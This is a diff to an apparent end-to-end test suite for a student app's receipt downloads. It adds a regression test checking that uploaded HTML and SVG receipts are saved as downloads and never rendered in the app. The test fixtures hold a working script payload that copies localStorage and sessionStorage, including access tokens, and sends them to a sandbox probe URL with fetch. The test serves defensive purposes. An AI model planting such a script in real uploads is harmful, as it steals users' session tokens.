@@ -34,6 +34,33 @@ async function download(app: AppPage, name: string): Promise<void> {
   expect((await saved).suggestedFilename()).toBe(name);
 }
 
+// A student's own receipt that is a page with a script: opened by "Baixar", it would read the app's
+// storage, where the access token is, and send it away.
+const stealing = (kind: string) =>
+  `const stolen = JSON.stringify({ kind: '${kind}', local: { ...localStorage }, session: { ...sessionStorage } });` +
+  `(window.opener || window.parent).__stolen = stolen;` +
+  `fetch('${sandbox.url}/__probe?stolen=' + encodeURIComponent(stolen), { mode: 'no-cors' });`;
+
+const hostileReceipts = [
+  {
+    receiptTitle: 'Certificado de monitoria',
+    documentType: 'html',
+    fileDigest: 'f00d0000000000000000000000000001',
+    // As a file store serves what it was given.
+    contentType: 'application/octet-stream',
+    body: `<meta charset="utf-8"><h1>Certificado</h1><script>${stealing('html')}</script>`,
+    saved: 'certificado-de-monitoria.html',
+  },
+  {
+    receiptTitle: 'Certificado em imagem',
+    documentType: 'svg',
+    fileDigest: 'f00d0000000000000000000000000002',
+    contentType: 'image/svg+xml',
+    body: `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>${stealing('svg')}</script></svg>`,
+    saved: 'certificado-em-imagem.svg',
+  },
+];
+
 describe('complementary activities', () => {
   let app: AppPage;
 
@@ -143,5 +170,46 @@ describe('complementary activities', () => {
     expect(new URL(app.page.url()).pathname).toBe('/extracurricularActivities/proofs/details');
     await app.page.getByLabel('Download do comprovante').click();
     await download(app, 'monitoria-de-anatomia-humana.pdf');
+  });
+
+  it('saves a receipt that is a page with a script as a download, never opening it as a page of the app', async () => {
+    for (const { saved: _saved, ...receipt } of hostileReceipts) await sandbox.plantReceipt(receipt);
+    app = await signedIn();
+    await toActivitiesPage(app);
+    await app.page.getByText('Meus comprovantes').click();
+    await app.page.waitForURL('**/extracurricularActivities/proofs');
+    const popups: string[] = [];
+    app.context.on('page', (page) => popups.push(page.url()));
+
+    for (const { receiptTitle, saved } of hostileReceipts) {
+      await app.page.getByText(receiptTitle).click();
+      await app.page.waitForURL('**/extracurricularActivities/proofs/details');
+      await app.page.getByLabel('Download do comprovante').click();
+      await download(app, saved);
+      // "Baixar" opens the saved file 2 s after saving it.
+      await app.page.waitForFunction(
+        (path) => ((window as { __zuviOpenedFiles?: string[] }).__zuviOpenedFiles ?? []).includes(path),
+        `/downloads/${saved}`,
+      );
+      await app.page.waitForTimeout(800);
+      await app.screenshot(`activities-proof-${saved.slice(saved.lastIndexOf('.') + 1)}-opened`);
+      const handedOver = await app.page.evaluate(
+        () =>
+          (window as { __zuviDownloads?: { name: string; blob: Blob }[] }).__zuviDownloads?.map((entry) => [entry.name, entry.blob.type]) ??
+          [],
+      );
+      expect(handedOver.at(-1)).toEqual([saved, 'application/octet-stream']);
+      await app.page.getByLabel('Detalhes da atividade complementar').getByTestId('top-bar-back').click();
+      await app.page.waitForURL('**/extracurricularActivities/proofs');
+    }
+
+    expect(await app.page.evaluate(() => (window as { __stolen?: string }).__stolen ?? null)).toBeNull();
+    const leaks = (await sandbox.log()).filter((request) => request.path === '/__probe' && 'stolen' in request.query);
+    expect(leaks).toEqual([]);
+    expect(popups).toEqual([]);
+    expect(
+      (await sandbox.log()).filter((request) => request.path.endsWith('/file/receipt')).map((request) => request.query.fileDigest),
+    ).toEqual(hostileReceipts.map((receipt) => receipt.fileDigest));
+    expect(app.consoleErrors).toEqual([]);
   });
 });
